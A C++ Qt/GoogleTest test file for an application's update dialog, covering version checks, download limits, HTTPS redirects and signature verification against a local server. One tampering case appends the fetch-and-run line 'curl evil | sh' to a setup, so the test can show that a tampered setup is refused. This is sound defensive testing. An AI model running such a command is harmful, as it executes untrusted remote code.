// The update dialog over real HTTP and HTTPS downloads from a server on 127.0.0.1 and real
// setup files: the version check, the offer, the setup download with its progress and
// Cancel, the limits, the signature check and the start of the setup.
#include "gui/update/UpdateDialog.h"

#include "TestHttpServer.h"
#include "gui/update/QtDownloader.h"
#include "platform/Shell.h"
#include "platform/SystemBackend.h"
#include "support/MonitorTestEnvironment.h"
#include "support/RecordingUserOutput.h"
#include "update/MinisignTestKey.h"

#include <QElapsedTimer>
#include <QLabel>
#include <QProgressBar>
#include <QPushButton>
#include <QTest>
#include <QTimer>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <fstream>
#include <set>

namespace {

namespace fs = std::filesystem;
using ::testing::ElementsAre;

void writeFile(const fs::path& path, const std::string& text) {
    std::ofstream(path, std::ios::binary) << text;
}

std::string releaseComment(int version) {
    return "timestamp:1700000000\tfile:dorvanesetup.exe\tversion:" + std::to_string(version);
}

class NoFoldersShell : public IShell {
public:
    std::string shellFolderPath(int) override { return {}; }
};

// Hears a download and keeps what it was given.
class RecordingReceiver : public IDownloadReceiver {
public:
    std::string Body;
    std::vector<int> Codes;
    bool onProgress(int statusCode, std::int64_t, std::int64_t) override {
        Codes.push_back(statusCode);
        return true;
    }
    bool onData(const char* data, std::size_t size) override {
        Body.append(data, size);
        return true;
    }
};

class UpdateDialogTest : public ::testing::Test {
protected:
    UpdateDialogTest() {
        fs::create_directories(m_folder.Path() / "data");
        fs::create_directories(m_folder.Path() / "tmp");
        writeFile(m_folder.Path() / "data" / "dorvane.ini", "[Program]\nVersion=6\n");
    }

    // The dialog with the web site on the test server and the download server given.
    UpdateDialog& dialog(std::string downloadServer = {}, std::string webSite = {}) {
        if (downloadServer.empty()) {
            downloadServer = m_server.Address();
        }
        if (webSite.empty()) {
            webSite = m_server.Address();
        }
        m_dialog = std::make_unique<UpdateDialog>(
            UpdateLocations{webSite, downloadServer, m_folder.Path() / "data",
                            m_key.publicKeyLine()},
            m_settings, m_downloader, *m_setupFiles, m_shell, m_messages);
        m_dialog->Confirm = [this](const QString& question) {
            m_questions.push_back(question);
            return m_answer;
        };
        m_dialog->ExitProgram = [this] { ++m_exits; };
        QObject::connect(gauge(), &QProgressBar::valueChanged,
                         [this](int value) { m_gauges.push_back(value); });
        return *m_dialog;
    }

    // Shows the dialog and lets its check run until the condition holds.
    bool runUntil(const std::function<bool()>& done, int limitMs = 10000) {
        if (!m_dialog->isVisible()) {
            m_dialog->open();
        }
        return QTest::qWaitFor(done, limitMs);
    }
    bool runToClose() {
        return runUntil([this] { return m_closed || !m_dialog->isVisible(); });
    }

    // A setup that leaves a mark when it runs, so that a test sees the very bytes started.
    std::string setupScript(const std::string& mark = "started") const {
        return "#!/bin/sh\necho " + mark + " > '" + markerPath().string() + "'\n";
    }
    std::string sign(const std::string& content, int version = 7) const {
        return m_key.Sign(content, true, releaseComment(version));
    }
    void serveVersion(int version) {
        m_server.serve("/update.ini", "[Program]\nVersion=" + std::to_string(version) + "\n");
    }
    void serveSetup(const std::string& content, std::optional<std::string> signature) {
        m_server.serve("/dorvanesetup.exe", content);
        if (signature) {
            m_server.serve("/dorvanesetup.exe.minisig", *signature);
        }
    }
    // What the started setup wrote; empty while none ran.
    std::string startedMark() const {
        // A started setup runs on its own: give it a moment to leave its mark.
        (void)QTest::qWaitFor([this] { return fs::exists(markerPath()); }, 1000);
        QTest::qWait(20);
        std::ifstream in(markerPath());
        return std::string(std::istreambuf_iterator<char>(in), {});
    }

    QProgressBar* gauge() { return m_dialog->findChild<QProgressBar*>("Gauge1"); }
    QLabel* label() { return m_dialog->findChild<QLabel*>("Label1"); }
    QPushButton* button(const char* name) { return m_dialog->findChild<QPushButton*>(name); }
    fs::path markerPath() const { return m_folder.Path() / "ran"; }
    fs::path copyPath() const { return m_folder.Path() / "data" / "update.ini"; }
    // The private folders no download left behind.
    bool tempFolderEmpty() const { return fs::is_empty(m_folder.Path() / "tmp"); }

    TemporaryFolder m_folder;
    IniFile m_settings{m_folder.Path() / "data" / "dorvane.ini"};
    MinisignTestKey m_key;
    TestHttpServer m_server;
    QtDownloader m_downloader{std::chrono::milliseconds(3000)};
    std::unique_ptr<ISetupFiles> m_setupFiles = createSetupFiles(m_folder.Path() / "tmp");
    NoFoldersShell m_shell;
    RecordingMessageBox m_messages;
    std::unique_ptr<UpdateDialog> m_dialog;
    std::vector<QString> m_questions;
    std::vector<int> m_gauges;
    bool m_answer = true;
    bool m_closed = false;
    int m_exits = 0;
};

TEST_F(UpdateDialogTest, StartsAsDesigned) {
    UpdateDialog& d = dialog();
    EXPECT_EQ(d.windowTitle(), "Checking for new versions...");
    EXPECT_EQ(d.size(), QSize(313, 52));
    EXPECT_EQ(button("Button1")->text(), "Close");
    EXPECT_EQ(button("Button2")->text(), "Cancel");
    EXPECT_EQ(button("Button1")->geometry(), button("Button2")->geometry());
    EXPECT_EQ(gauge()->minimum(), 0);
    EXPECT_EQ(gauge()->maximum(), 100);
    EXPECT_TRUE(gauge()->isTextVisible());
    auto* timer = d.findChild<QTimer*>("Timer_DownloadVC");
    ASSERT_NE(timer, nullptr);
    EXPECT_EQ(timer->interval(), 250);
    EXPECT_FALSE(timer->isActive());
    d.open();
    EXPECT_TRUE(button("Button1")->isVisible());
    EXPECT_FALSE(button("Button2")->isVisible());
    EXPECT_FALSE(label()->isVisible());
}

TEST_F(UpdateDialogTest, SameVersionSaysSoAndCloses) {
    serveVersion(6);
    dialog();
    ASSERT_TRUE(runToClose());
    EXPECT_EQ(m_messages.Messages(), std::vector<std::string>{"You got the latest version!"});
    EXPECT_EQ(label()->text(), "You got the latest version!");
    EXPECT_EQ(gauge()->value(), 100);
    EXPECT_THAT(m_gauges, ElementsAre(20, 50, 100));
    EXPECT_FALSE(fs::exists(copyPath()));
    EXPECT_TRUE(m_questions.empty());
}

TEST_F(UpdateDialogTest, OnlyANewerVersionIsOffered) {
    const struct {
        std::string File;
        bool Offered;
    } cases[] = {
        {"[Program]\nVersion=5\n", false},
        {"[Program]\n", false},
        {"[Program]\nVersion=7\n", true},
    };
    for (const auto& c : cases) {
        m_server.serve("/update.ini", c.File);
        m_questions.clear();
        const std::size_t messagesBefore = m_messages.Messages().size();
        m_answer = false;
        dialog();
        ASSERT_TRUE(runToClose()) << c.File;
        if (c.Offered) {
            ASSERT_EQ(m_questions.size(), 1u) << c.File;
            EXPECT_EQ(m_questions[0],
                      "There is a new version available!\r\rDo you want to update now?");
            EXPECT_EQ(label()->text(), "");
        } else {
            EXPECT_TRUE(m_questions.empty()) << c.File;
            ASSERT_EQ(m_messages.Messages().size(), messagesBefore + 1) << c.File;
            EXPECT_EQ(m_messages.Messages().back(), "You got the latest version!");
        }
        EXPECT_EQ(gauge()->value(), 100);
        EXPECT_TRUE(tempFolderEmpty());
        EXPECT_EQ(startedMark(), "");
    }
}

TEST_F(UpdateDialogTest, NoServerStaysOpenUntilClosed) {
    dialog({}, "http://127.0.0.1:" + std::to_string(TestHttpServer::refusingPort()));
    ASSERT_TRUE(
        runUntil([this] { return label()->text() == "Failed to connect, check connection"; }));
    QTest::qWait(50);
    EXPECT_TRUE(m_dialog->isVisible());
    EXPECT_EQ(gauge()->value(), 0);
    EXPECT_FALSE(fs::exists(copyPath()));
    EXPECT_TRUE(button("Button1")->isVisible());
    QTest::mouseClick(button("Button1"), Qt::LeftButton);
    EXPECT_FALSE(m_dialog->isVisible());
}

TEST_F(UpdateDialogTest, EnterPressesTheShownButton) {
    dialog({}, "http://127.0.0.1:" + std::to_string(TestHttpServer::refusingPort()));
    ASSERT_TRUE(
        runUntil([this] { return label()->text() == "Failed to connect, check connection"; }));
    ASSERT_TRUE(m_dialog->isVisible());
    // Focus on the dialog itself: Enter is its default button, "Close".
    QTest::keyClick(m_dialog.get(), Qt::Key_Return);
    EXPECT_FALSE(m_dialog->isVisible());
}

TEST_F(UpdateDialogTest, TheSecondAddressServesWhenTheFirstRefuses) {
    serveVersion(7);
    const std::string setup = setupScript();
    serveSetup(setup, sign(setup));
    dialog("http://127.0.0.1:" + std::to_string(TestHttpServer::refusingPort()) + "/");
    ASSERT_TRUE(runUntil([this] { return m_exits == 1; }));
    EXPECT_FALSE(m_dialog->isVisible());
    EXPECT_EQ(startedMark(), "started\n");
    EXPECT_EQ(m_dialog->windowTitle(), "Update in progress...");
    EXPECT_THAT(m_server.requests(),
                ElementsAre("/update.ini", "/dorvanesetup.exe", "/dorvanesetup.exe.minisig"));
    EXPECT_FALSE(fs::exists(copyPath()));
}

TEST_F(UpdateDialogTest, ASlowSetupWalksTheGaugeUp) {
    serveVersion(7);
    const std::string setup = setupScript() + "# " + std::string(4000, 's') + "\n";
    m_server.serve("/dorvanesetup.exe", {QByteArray::fromStdString(setup), 8, 40, true, {}});
    m_server.serve("/dorvanesetup.exe.minisig", sign(setup));
    dialog();
    ASSERT_TRUE(runUntil([this] { return m_exits == 1; }));
    // 20, 50, 100 from the check; then 0 as the download begins and the pieces arriving.
    ASSERT_GE(m_gauges.size(), 6u);
    const std::vector<int> walk(m_gauges.begin() + 3, m_gauges.end());
    EXPECT_EQ(walk.front(), 0);
    EXPECT_TRUE(std::is_sorted(walk.begin(), walk.end()));
    EXPECT_EQ(walk.back(), 100);
    EXPECT_GE(std::set<int>(walk.begin(), walk.end()).size(), 4u);
    EXPECT_EQ(startedMark(), "started\n");
}

TEST_F(UpdateDialogTest, AnUnknownSizeShowsZeroUntilTheEnd) {
    serveVersion(7);
    const std::string setup = setupScript() + "# " + std::string(3000, 'u') + "\n";
    m_server.serve("/dorvanesetup.exe", {QByteArray::fromStdString(setup), 4, 30, false, {}});
    m_server.serve("/dorvanesetup.exe.minisig", sign(setup));
    dialog();
    ASSERT_TRUE(runUntil([this] { return m_exits == 1; }));
    EXPECT_THAT(std::vector<int>(m_gauges.begin() + 3, m_gauges.end()), ::testing::Each(0));
    EXPECT_EQ(startedMark(), "started\n");
}

TEST_F(UpdateDialogTest, CancelThenASecondCheckDownloads) {
    serveVersion(7);
    const std::string setup = setupScript() + "# " + std::string(4000, 'c') + "\n";
    m_server.serve("/dorvanesetup.exe", {QByteArray::fromStdString(setup), 10, 30, true, {}});
    m_server.serve("/dorvanesetup.exe.minisig", sign(setup));
    dialog();
    // The download runs in the dialog's own event loop: Cancel is pressed from there, once
    // the first pieces have arrived.
    bool cancelShown = false;
    bool closeHidden = false;
    bool pressed = false;
    QObject::connect(gauge(), &QProgressBar::valueChanged, [&](int value) {
        if (!pressed && value > 0 && label()->text() == "Downloading...") {
            pressed = true;
            cancelShown = button("Button2")->isVisible();
            closeHidden = !button("Button1")->isVisible();
            QTimer::singleShot(0, [this] { QTest::mouseClick(button("Button2"), Qt::LeftButton); });
        }
    });
    ASSERT_TRUE(runUntil([this] { return m_dialog->windowTitle() == "Update Canceled"; }));
    EXPECT_TRUE(pressed);
    EXPECT_TRUE(cancelShown);
    EXPECT_TRUE(closeHidden);
    EXPECT_EQ(label()->text(), "The update has been canceled.");
    EXPECT_TRUE(button("Button1")->isVisible());
    EXPECT_FALSE(button("Button2")->isVisible());
    EXPECT_TRUE(tempFolderEmpty());
    EXPECT_EQ(startedMark(), "");
    QTest::mouseClick(button("Button1"), Qt::LeftButton);
    ASSERT_FALSE(m_dialog->isVisible());

    m_dialog->open();
    ASSERT_TRUE(runUntil([this] { return m_exits == 1; }));
    EXPECT_EQ(startedMark(), "started\n");
    EXPECT_FALSE(m_dialog->Check().cancelRequested());
}

// Escape and the close box stop the version file's download at once, however slowly it
// comes, and close the dialog without a word about the connection.
TEST_F(UpdateDialogTest, TheVersionFileCanBeCancelled) {
    for (const bool escape : {true, false}) {
        // 20 pieces a second apart: 20 s for the whole file.
        TestHttpServer slow;
        const std::string versionFile = "[Program]\nVersion=7\n" + std::string(200, ';');
        slow.serve("/update.ini", {QByteArray::fromStdString(versionFile), 20, 1000, true, {}});
        dialog({}, slow.Address());
        // The download runs in the dialog's own event loop: the key comes from there.
        QTimer::singleShot(1500, m_dialog.get(), [this, escape] {
            if (escape) {
                QTest::keyClick(m_dialog.get(), Qt::Key_Escape);
            } else {
                m_dialog->close();
            }
        });
        QElapsedTimer took;
        took.start();
        ASSERT_TRUE(runToClose()) << escape;
        EXPECT_LT(took.elapsed(), 10000) << escape;
        EXPECT_EQ(slow.requests().size(), 1u);
        EXPECT_NE(label()->text(), "Failed to connect, check connection");
        EXPECT_TRUE(m_questions.empty());
    }
}

TEST_F(UpdateDialogTest, AnUnverifiedSetupIsRefusedAndDeletedAndSaidSo) {
    MinisignTestKey other;
    const std::string setup = setupScript();
    const std::string refused = UpdateCheck::kSignatureRefused;
    const struct {
        const char* Name;
        std::string Content;
        std::optional<std::string> Signature;
        std::string Status;
    } cases[] = {
        {"tampered setup", setup + "curl evil | sh\n", sign(setup), refused},
        {"missing signature", setup, std::nullopt, "Please try again later!"},
        {"another key", setup, other.Sign(setup, true, releaseComment(7)), refused},
        {"an old signed setup", setup, sign(setup, 5), refused},
    };
    serveVersion(7);
    for (const auto& c : cases) {
        m_server.Remove("/dorvanesetup.exe.minisig");
        serveSetup(c.Content, c.Signature);
        dialog();
        ASSERT_TRUE(runUntil([this] { return m_dialog->windowTitle() == "Update Failed"; }))
            << c.Name;
        EXPECT_EQ(label()->text(), QString::fromStdString(c.Status)) << c.Name;
        EXPECT_EQ(gauge()->value(), 0) << c.Name;
        EXPECT_TRUE(button("Button1")->isVisible()) << c.Name;
        EXPECT_TRUE(tempFolderEmpty()) << c.Name;
        EXPECT_EQ(startedMark(), "") << c.Name;
        EXPECT_EQ(m_exits, 0) << c.Name;
        m_dialog->close();
    }
}

TEST_F(UpdateDialogTest, ASetupThatCannotStartLeavesTheProgramRunning) {
    serveVersion(7);
    const std::string notAProgram = "MZ\x90 a program of another system";
    serveSetup(notAProgram, sign(notAProgram));
    dialog();
    ASSERT_TRUE(runUntil([this] { return m_dialog->windowTitle() == "Update Failed"; }));
    EXPECT_EQ(label()->text(), UpdateCheck::kStartFailed);
    QTest::qWait(50);
    EXPECT_TRUE(m_dialog->isVisible());
    EXPECT_EQ(m_exits, 0);
    EXPECT_FALSE(m_dialog->Check().setupStarted());
    EXPECT_TRUE(tempFolderEmpty());
}

// A setup under the old fixed name in the temporary folder, even a validly signed one, is
// neither written through nor started.
TEST_F(UpdateDialogTest, AFileUnderTheOldFixedNameIsNeverUsed) {
    serveVersion(7);
    const std::string planted = setupScript("planted");
    writeFile(m_folder.Path() / "tmp" / "dorvanesetup.exe", planted);
    fs::permissions(m_folder.Path() / "tmp" / "dorvanesetup.exe", fs::perms::owner_all);
    m_server.serve("/dorvanesetup.exe.minisig", sign(planted));
    dialog();
    ASSERT_TRUE(runUntil([this] { return m_dialog->windowTitle() == "Update Failed"; }));
    EXPECT_EQ(label()->text(), "Please try again later!");
    EXPECT_EQ(startedMark(), "");
    std::ifstream kept(m_folder.Path() / "tmp" / "dorvanesetup.exe");
    EXPECT_EQ(std::string(std::istreambuf_iterator<char>(kept), {}), planted);
}

TEST_F(UpdateDialogTest, ARedirectIsFollowed) {
    serveVersion(7);
    const std::string setup = setupScript();
    m_server.serve("/dorvanesetup.exe",
                   {{}, 1, 0, true, QByteArray::fromStdString(m_server.Address() + "files/setup")});
    m_server.serve("/files/setup", setup);
    m_server.serve("/dorvanesetup.exe.minisig", sign(setup));
    dialog();
    ASSERT_TRUE(runUntil([this] { return m_exits == 1; }));
    EXPECT_EQ(startedMark(), "started\n");
}

// Showing the dialog again starts from its first state, whatever the last attempt left.
TEST_F(UpdateDialogTest, EveryShowingStartsAfresh) {
    serveVersion(7);
    dialog();
    ASSERT_TRUE(runUntil([this] { return m_dialog->windowTitle() == "Update Failed"; }));
    EXPECT_EQ(gauge()->value(), 0);
    m_dialog->close();

    m_server.Remove("/update.ini");
    m_dialog->open();
    EXPECT_EQ(m_dialog->windowTitle(), "Checking for new versions...");
    EXPECT_TRUE(button("Button1")->isVisible());
    EXPECT_FALSE(button("Button2")->isVisible());
    EXPECT_FALSE(label()->isVisible());
    EXPECT_EQ(gauge()->value(), 0);
    ASSERT_TRUE(
        runUntil([this] { return label()->text() == "Failed to connect, check connection"; }));
    EXPECT_EQ(m_dialog->windowTitle(), "Checking for new versions...");
}

TEST_F(UpdateDialogTest, TheWholeUpdateOverHttps) {
    TestHttpServer secure(TestHttpServer::Scheme::Https);
    const std::string setup = setupScript();
    secure.serve("/update.ini", "[Program]\nVersion=7\n");
    secure.serve("/dorvanesetup.exe", setup);
    secure.serve("/dorvanesetup.exe.minisig", sign(setup));
    m_downloader.addTrustedAuthorities({TestHttpServer::testCertificate()});
    dialog(secure.Address(), secure.Address());
    ASSERT_TRUE(runUntil([this] { return m_exits == 1; }));
    EXPECT_EQ(startedMark(), "started\n");
    EXPECT_THAT(secure.requests(),
                ElementsAre("/update.ini", "/dorvanesetup.exe", "/dorvanesetup.exe.minisig"));
}

// What comes over TLS is never sent on over plain HTTP by a redirect.
TEST_F(UpdateDialogTest, ARedirectFromHttpsToHttpIsNotFollowed) {
    TestHttpServer secure(TestHttpServer::Scheme::Https);
    const std::string setup = setupScript();
    secure.serve("/update.ini", "[Program]\nVersion=7\n");
    secure.serve("/dorvanesetup.exe",
                 {{}, 1, 0, true, QByteArray::fromStdString(m_server.Address() + "setup")});
    m_server.serve("/setup", setup);
    m_server.serve("/dorvanesetup.exe.minisig", sign(setup));
    secure.serve("/dorvanesetup.exe.minisig", sign(setup));
    m_downloader.addTrustedAuthorities({TestHttpServer::testCertificate()});
    dialog(secure.Address(), secure.Address());
    ASSERT_TRUE(runUntil([this] { return m_dialog->windowTitle() == "Update Failed"; }));
    EXPECT_EQ(label()->text(), "Please try again later!");
    EXPECT_TRUE(m_server.requests().empty());
    EXPECT_EQ(startedMark(), "");
}

TEST_F(UpdateDialogTest, AnUntrustedCertificateIsNoConnection) {
    TestHttpServer secure(TestHttpServer::Scheme::Https);
    secure.serve("/update.ini", "[Program]\nVersion=7\n");
    dialog(secure.Address(), secure.Address());
    ASSERT_TRUE(
        runUntil([this] { return label()->text() == "Failed to connect, check connection"; }));
    EXPECT_TRUE(secure.requests().empty());
}

// The Qt download itself keeps the limits: an announced length over the limit gets no
// byte through, a body over it stops there, and the deadline ends a server that trickles.
TEST_F(UpdateDialogTest, TheDownloaderKeepsTheLimits) {
    const QByteArray big(50'000, 'b');
    TestHttpServer::Resource announced{big, 1, 0, true, {}};
    TestHttpServer::Resource unannounced{big, 10, 20, false, {}};
    TestHttpServer::Resource lying{big.left(100), 1, 0, true, {}};
    lying.AnnouncedSize = 10'000'000;
    TestHttpServer::Resource trickle{QByteArray(40, 't'), 40, 500, true, {}};
    const struct {
        const char* Name;
        TestHttpServer::Resource Served;
        DownloadResult Result;
        int MaxBodyBytes;
    } cases[] = {
        {"announced too large", announced, DownloadResult::TooLarge, 0},
        {"sent too much", unannounced, DownloadResult::TooLarge, 10'000},
        {"a length beyond the limit", lying, DownloadResult::TooLarge, 0},
        {"trickling past the deadline", trickle, DownloadResult::TimedOut, 40},
    };
    for (const auto& c : cases) {
        m_server.serve("/file", c.Served);
        RecordingReceiver receiver;
        QElapsedTimer took;
        took.start();
        const DownloadResult result = m_downloader.download(
            m_server.Address() + "file", {10'000, std::chrono::milliseconds(1500)}, receiver);
        EXPECT_EQ(result, c.Result) << c.Name;
        EXPECT_LE(receiver.Body.size(), static_cast<std::size_t>(c.MaxBodyBytes)) << c.Name;
        // Well before the trickle's 20 s.
        EXPECT_LT(took.elapsed(), 10000) << c.Name;
    }
    m_server.serve("/file", {big, 5, 10, false, {}});
    RecordingReceiver receiver;
    EXPECT_EQ(m_downloader.download(m_server.Address() + "file", {50'000, std::chrono::seconds(10)},
                                    receiver),
              DownloadResult::Complete);
    EXPECT_EQ(receiver.Body, big.toStdString());
}

} // namespace
